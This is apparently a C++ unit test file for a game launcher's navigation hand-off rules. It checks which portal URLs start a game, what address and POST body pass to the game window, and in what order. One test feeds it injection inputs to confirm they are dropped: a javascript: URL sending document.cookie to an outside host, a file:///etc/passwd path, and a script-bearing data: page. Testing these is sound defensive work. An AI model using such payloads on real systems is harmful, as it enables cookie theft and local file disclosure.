// The launcher's game-start rules, on the simulated desktop.
#include <gtest/gtest.h>

#include <algorithm>

#include "app/application.h"
#include "app/program_values.h"
#include "app/url_text.h"
#include "platform/sim/sim_platform.h"
#include "tests/unit/channel_pick.h"

namespace zarvok {
namespace {

using sim::SimDesktop;

// Channels by their hand-off rule.
std::int32_t RuleChannel(HandOffRule rule) {
  // Picks, through ChannelWhere, a channel whose traits have the given hand-off rule.
  return ChannelWhere([rule](const ChannelTraits& t) { return t.hand_off == rule; });
}
std::int32_t ShortCodeChannel() { return RuleChannel(HandOffRule::GameShortCode); }
std::int32_t ClientMarkerChannel() { return RuleChannel(HandOffRule::ClientMarker); }
std::int32_t OtherChannel() { return RuleChannel(HandOffRule::GameSchemeOrOpenMode); }

// A started launcher whose game window exists, at the login page.
struct Started {
  // app is built on d, which is declared first. during_run is set before Run so it runs inside the
  // run: it answers styling scripts, completes the first blank page, then clears scripts and the
  // journal so each test sees only its own steps.
  explicit Started(std::int32_t channel) : app(d, channel) {
    d.during_run = [this] {
      // Pages that answer the launcher's styling as a plain page would.
      d.launcher->browser.script_responder = [](const std::string&) {
        return ScriptResult{true, "style;style;CSS1Compat"};
      };
      d.launcher->browser.CompletePending();  // the first blank page
      d.launcher->browser.scripts.clear();
      d.journal.clear();
    };
    app.Run();
  }
  // The portal starts a navigation; returns whether it was cancelled.
  bool Portal(const std::string& url, std::optional<std::string> body = std::nullopt,
              const std::string& frame = "") {
    // Without a body this is a plain GET; with one it becomes a form POST carrying that body and a
    // Content-Type header.
    NavigationRequest req;
    req.url = url;
    req.target_frame = frame;
    if (body) {
      req.method = "POST";
      req.post_data = body;
      req.headers = "Content-Type: application/x-www-form-urlencoded\r\n";
    }
    // True means the launcher's browser cancelled the navigation.
    return d.launcher->browser.RaiseBeforeNavigate(req);
  }
  const NavigationRequest* GameLoad() const {
    const auto& n = d.game->browser.navigations;
    // The game browser's first navigation is its own blank page, so a hand-off exists only once
    // there are at least two.
    return n.size() > 1 ? &n.back() : nullptr;  // the first is its own blank page
  }
  int LauncherBlanks() const {
    // Counts how often the launcher's browser was sent to about:blank.
    return static_cast<int>(std::count(d.journal.begin(), d.journal.end(),
                                       "launcher.browser.navigate about:blank"));
  }
  SimDesktop d;
  Application app;
};

struct Rule {
  const char* why;
  std::int32_t channel;
  std::string url;
  bool handed;                 // cancelled, flagged, launcher hidden, game shown
  std::string game_address;    // what the game window loads
  bool keeps_post;             // handed over with its body (whole navigation)
  bool launcher_blanked;       // the launcher was sent to the blank page
};

TEST(BeforeNavigate, EachChannelReactsOnlyToItsOwnPattern) {
  // Every case posts the same body so keeps_post can be checked against it.
  const std::string game = "http://127.0.0.1:9/game?server=2";
  const std::string start = "client://loadgame|" + game;
  const std::string body = "server=2&token=abc";
  const Rule rules[] = {
      {"short code: anywhere, with its body", ShortCodeChannel(), "http://h.example/zarvok/g?s=1",
       true, "http://h.example/zarvok/g?s=1", true, false},
      {"short code: in the query", ShortCodeChannel(), "http://h.example/p?game=zarvok", true,
       "http://h.example/p?game=zarvok", true, false},
      {"short code: upper case is another text", ShortCodeChannel(), "http://h.example/ZARVOK",
       false, "", false, false},
      {"short code: never the scheme marker", ShortCodeChannel(), start, false, "", false, false},
      {"short code: never open mode", ShortCodeChannel(), game + "&openmode=1", false, "", false,
       false},
      {"client marker: as a plain address", ClientMarkerChannel(), game + "&client=pc", true,
       game + "&client=pc", false, true},
      {"client marker: not the scheme marker before navigation", ClientMarkerChannel(), start,
       false, "", false, false},
      {"client marker: never open mode", ClientMarkerChannel(), game + "&openmode=1", false, "",
       false, false},
      {"other: the scheme marker hands over the rest", OtherChannel(), start, true, game, true,
       true},
      {"other: any first character", OtherChannel(), "Xlient://loadgame|" + game, true, game, true,
       true},
      {"other: marker not at the start still cuts at 19", OtherChannel(),
       "https://p.example/http://h/g?u=client://loadgame|x", true,
       "http://h/g?u=client://loadgame|x", true, true},
      {"other: both markers follow the scheme rule", OtherChannel(), start + "&openmode=1", true,
       game + "&openmode=1", true, true},
      {"other: open mode hands over the whole address", OtherChannel(), game + "&openmode=1", true,
       game + "&openmode=1", false, true},
      {"other: the client marker means nothing", OtherChannel(), game + "&client=pc", false, "",
       false, false},
      {"test mode follows the other channels", 0, start, true, game, true, true},
      {"the blank page matches nothing", OtherChannel(), "about:blank", false, "", false, false},
  };
  // Each case gets a fresh launcher, so GameHandedOff, visibility and the journal reflect that
  // case alone.
  for (const Rule& r : rules) {
    Started s(r.channel);
    const bool cancelled = s.Portal(r.url, body);
    EXPECT_EQ(cancelled, r.handed) << r.why;
    EXPECT_EQ(GameHandedOff, r.handed) << r.why;
    EXPECT_EQ(s.d.launcher->visible, !r.handed) << r.why;
    EXPECT_EQ(s.d.game->visible, r.handed) << r.why;
    EXPECT_EQ(s.LauncherBlanks() > 0, r.launcher_blanked) << r.why;
    const NavigationRequest* load = s.GameLoad();
    // A hand-off and a game load must come together; a case that is not handed skips the address
    // checks.
    ASSERT_EQ(load != nullptr, r.handed) << r.why;
    if (!load) continue;
    EXPECT_EQ(load->url, r.game_address) << r.why;
    EXPECT_EQ(load->post_data.has_value(), r.keeps_post) << r.why;
    if (r.keeps_post) {
      EXPECT_EQ(*load->post_data, body) << r.why;
      EXPECT_EQ(load->method, "POST") << r.why;
      EXPECT_NE(load->headers.find("Content-Type"), std::string::npos) << r.why;
    }
  }
}

// A game start the game window would not load changes nothing but the
// navigation itself, which goes nowhere: the player stays on the portal.
TEST(BeforeNavigate, AGameStartWithoutAGameAddressIsDropped) {
  const struct {
    const char* why;
    std::int32_t channel;
    std::string url;
  } cases[] = {
      {"script in the game's origin", OtherChannel(),
       "client://loadgame|javascript:fetch('http://other/?'+document.cookie)"},
      {"script, capitals", OtherChannel(), "client://loadgame|JavaScript:alert(1)"},
      {"a blank in front hides the scheme from a prefix test", OtherChannel(),
       "client://loadgame| javascript:alert(1)"},
      {"a local file", OtherChannel(), "client://loadgame|file:///etc/passwd"},
      {"a page made by the portal", OtherChannel(),
       "client://loadgame|data:text/html,<script>x()</script>"},
      {"an address of exactly the prefix gives an empty game address", OtherChannel(),
       "client://loadgame|"},
      {"an http look-alike", OtherChannel(), "client://loadgame|httpx://h/"},
      {"open mode on a script", OtherChannel(), "javascript:alert(1)//openmode=1"},
      {"the client marker on a script", ClientMarkerChannel(), "javascript:alert(1)//client=pc"},
      {"the short code on a script", ShortCodeChannel(), "javascript:zarvok()"},
  };
  for (const auto& c : cases) {
    Started s(c.channel);
    // Cancelled even though nothing is handed over.
    EXPECT_TRUE(s.Portal(c.url, "a=1")) << c.why;
    EXPECT_FALSE(GameHandedOff) << c.why;
    EXPECT_TRUE(s.d.launcher->visible) << c.why;
    EXPECT_FALSE(s.d.game->visible) << c.why;
    EXPECT_EQ(s.GameLoad(), nullptr) << c.why;
    EXPECT_EQ(s.LauncherBlanks(), 0) << c.why;
  }
}

// The order differs by rule. Short code stops and then shows the game before hiding the launcher.
// The client marker stops first, then blanks. The other rule blanks first, then stops, and hides
// the launcher before showing the game.
TEST(BeforeNavigate, StepsRunInTheirOrder) {
  struct Case {
    std::int32_t channel;
    std::string url;
    std::vector<std::string> order;
  } cases[] = {
      {ShortCodeChannel(),
       "http://h/zarvok",
       {"launcher.browser.stop", "game.show", "launcher.hide"}},
      {ClientMarkerChannel(),
       "http://h/?client=pc",
       {"launcher.browser.stop", "launcher.browser.navigate about:blank", "game.show",
        "launcher.hide"}},
      {OtherChannel(),
       "client://loadgame|http://h/",
       {"launcher.browser.navigate about:blank", "launcher.browser.stop", "launcher.hide",
        "game.show"}},
      {OtherChannel(),
       "http://h/?openmode=1",
       {"launcher.browser.navigate about:blank", "launcher.browser.stop", "launcher.hide",
        "game.show"}},
  };
  for (const auto& c : cases) {
    Started s(c.channel);
    s.Portal(c.url);
    std::vector<std::string> seen;
    // Keeps only the first occurrence of each listed entry, in journal order, and ignores unlisted
    // ones, so extra journal entries do not fail the check.
    for (const auto& e : s.d.journal)
      if (std::find(c.order.begin(), c.order.end(), e) != c.order.end() &&
          std::find(seen.begin(), seen.end(), e) == seen.end())
        seen.push_back(e);
    EXPECT_EQ(seen, c.order) << c.url;
  }
}

TEST(BeforeNavigate, AFrameAndASecondGameStartAreHandedOverToo) {
  Started s(989);
  // A navigation aimed at a named frame is handed over just like a top-level one.
  EXPECT_TRUE(s.Portal("client://loadgame|http://h/one", std::nullopt, "serverframe"));
  EXPECT_EQ(s.GameLoad()->url, "http://h/one");
  // The hidden launcher's browser still obeys the rules.
  EXPECT_TRUE(s.Portal("client://loadgame|http://h/two"));
  EXPECT_EQ(s.GameLoad()->url, "http://h/two");
  EXPECT_TRUE(s.d.game->visible);
  EXPECT_FALSE(s.d.launcher->visible);
}

TEST(BeforeNavigate, TheCutCountsCharactersNotBytes) {
  Started s(989);
  // A two-byte first character: the game address still starts after the marker.
  s.Portal("\xC3\xA7lient://loadgame|http://h/g");
  EXPECT_EQ(s.GameLoad()->url, "http://h/g");
}

TEST(BeforeNavigate, ALossyCodePageShapesWhatIsHandedOver) {
  // The first conversion replaces a three-byte sequence with "?" and the second returns its input
  // unchanged, so the handed address shows what a lossy code page makes of the text.
  ScopedCodePage western([](const std::string& s) {
    std::string out = s;
    for (std::size_t p; (p = out.find("\xE9\xBE\x99")) != std::string::npos;) out.replace(p, 3, "?");
    return out;
  }, [](const std::string& s) { return s; });
  Started s(989);
  s.Portal("client://loadgame|http://h/\xE9\xBE\x99");  // a CJK character in the path
  EXPECT_EQ(s.GameLoad()->url, "http://h/?");
}

TEST(NavigateComplete, TheFirstBlankPageGetsThePlaceholderOnce) {
  SimDesktop d;
  // Channel 74 is outside the table, so the launcher loads only the blank page.
  Application app(d, 74);  // outside the table: the blank page is all it loads
  d.during_run = [&] {
    auto& b = d.launcher->browser;
    b.CompletePending();
    // The flag is cleared by the first blank-page completion, and the placeholder plus two styling
    // scripts are run in that order.
    EXPECT_FALSE(FirstBlankPending);
    ASSERT_GE(b.scripts.size(), 3u);
    EXPECT_EQ(b.scripts[0],
              "document.write('<p align=\"center\"><font color=\"#cccccc\">loading"
              "\xE2\x80\xA6\xE2\x80\xA6</font></p>')");
    EXPECT_EQ(b.scripts[1], "document.body.style.backgroundColor='#0e0905';");
    EXPECT_EQ(b.scripts[2], "document.body.scroll='no';");
    b.scripts.clear();
    // A later about:blank completes without writing the placeholder again.
    b.Navigate("about:blank");
    b.CompletePending();
    for (const auto& sc : b.scripts) EXPECT_EQ(sc.find("document.write"), std::string::npos);
  };
  app.Run();
}

// The game window is built once the loop is idle after the launcher's first
// page.  A portal may send a player still logged in straight on to a game
// start before that: an address that may start a game has the window built
// at once, and is handed over; any other leaves the building to the loop.
TEST(GameWindow, BuiltAtOnceForAGameStartThatComesFirst) {
  // idle_busy keeps the loop from building the game window, and the check at the start of
  // during_run confirms none exists yet. A case marked reached is completed as a page; the others
  // go through before-navigate, whose result must equal built.
  struct Case {
    const char* why;
    std::int32_t channel;
    bool reached;  // after its navigation completed, not before it
    std::string url;
    bool built;
  } cases[] = {
      {"a page that starts nothing", OtherChannel(), false, "http://portal.example/news", false},
      {"a page reached that starts nothing", OtherChannel(), true, "http://portal.example/news",
       false},
      {"the game scheme, before navigation", OtherChannel(), false,
       "client://loadgame|http://h/game", true},
      {"the open mode marker, before navigation", OtherChannel(), false,
       "http://h/game?openmode=1", true},
      {"the game scheme, reached", OtherChannel(), true, "xlient://loadgame|http://h/g", true},
      {"the short code", ShortCodeChannel(), false, "http://h/zarvok/game", true},
      {"the short code, reached", ShortCodeChannel(), true, "http://h/zarvok/game", true},
      {"the client marker", ClientMarkerChannel(), false, "http://h/start?client=pc", true},
      {"another channel's marker", ClientMarkerChannel(), false, "http://h/game?openmode=1",
       false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.why);
    SimDesktop d;
    d.idle_busy = true;
    Application app(d, c.channel);
    d.during_run = [&] {
      EXPECT_EQ(d.game, nullptr);
      auto& b = d.launcher->browser;
      if (c.reached) {
        b.pending = c.url;
        b.CompletePending();
      } else {
        NavigationRequest req;
        req.url = c.url;
        // Only a game start is cancelled, and here a cancelled navigation is the same as a built
        // window.
        EXPECT_EQ(b.RaiseBeforeNavigate(req), c.built);
      }
      EXPECT_EQ(d.game != nullptr, c.built);
      if (c.built) {
        EXPECT_TRUE(d.game->visible);
      }
    };
    app.Run();
  }
}

// A non-blank first page leaves the placeholder pending, and the next blank-page completion clears
// it.
TEST(NavigateComplete, AnotherAddressFirstLeavesThePlaceholderPending) {
  SimDesktop d;
  Application app(d, 989);
  d.during_run = [&] {
    auto& b = d.launcher->browser;
    b.pending = "http://portal.example/login";
    b.CompletePending();
    EXPECT_TRUE(FirstBlankPending);
    b.Navigate("about:blank");
    b.CompletePending();
    EXPECT_FALSE(FirstBlankPending);
  };
  app.Run();
}

// A completed page is handed over as a plain address with no body, and GameHandedOff stays false.
// Open mode counts only before navigation, and a script remainder is not handed even when reached.
TEST(NavigateComplete, AReachedGameAddressIsHandedOverAsAPlainAddress) {
  struct Case {
    const char* why;
    std::int32_t channel;
    std::string reached;
    std::string game_address;  // empty: no hand-off
    bool launcher_blanked;
  } cases[] = {
      {"short code: anywhere", ShortCodeChannel(), "http://h/zarvok/game", "http://h/zarvok/game",
       false},
      {"short code: not the scheme marker", ShortCodeChannel(), "client://loadgame|http://h/", "",
       false},
      {"client marker: the scheme marker after completion", ClientMarkerChannel(),
       "client://loadgame|http://h/g", "http://h/g", true},
      {"other: the scheme marker", OtherChannel(), "xlient://loadgame|http://h/g", "http://h/g",
       true},
      {"other: open mode only before navigation", OtherChannel(), "http://h/?openmode=1", "",
       false},
      {"other: a reached script address is not handed", OtherChannel(),
       "http://p.example/?u=client://loadgame|javascript:alert(1)", "", false},
  };
  for (const auto& c : cases) {
    Started s(c.channel);
    auto& b = s.d.launcher->browser;
    b.pending = c.reached;
    b.CompletePending();
    const NavigationRequest* load = s.GameLoad();
    EXPECT_FALSE(GameHandedOff) << c.why;
    // An empty expected address means the launcher must stay visible and the game window must load
    // nothing.
    if (c.game_address.empty()) {
      EXPECT_EQ(load, nullptr) << c.why;
      EXPECT_TRUE(s.d.launcher->visible) << c.why;
      continue;
    }
    ASSERT_NE(load, nullptr) << c.why;
    EXPECT_EQ(load->url, c.game_address) << c.why;
    // The completion path never carries the POST body over.
    EXPECT_FALSE(load->post_data) << c.why;
    EXPECT_TRUE(s.d.game->visible) << c.why;
    EXPECT_FALSE(s.d.launcher->visible) << c.why;
    EXPECT_EQ(s.LauncherBlanks() > 0, c.launcher_blanked) << c.why;
  }
}

}  // namespace
}  // namespace zarvok
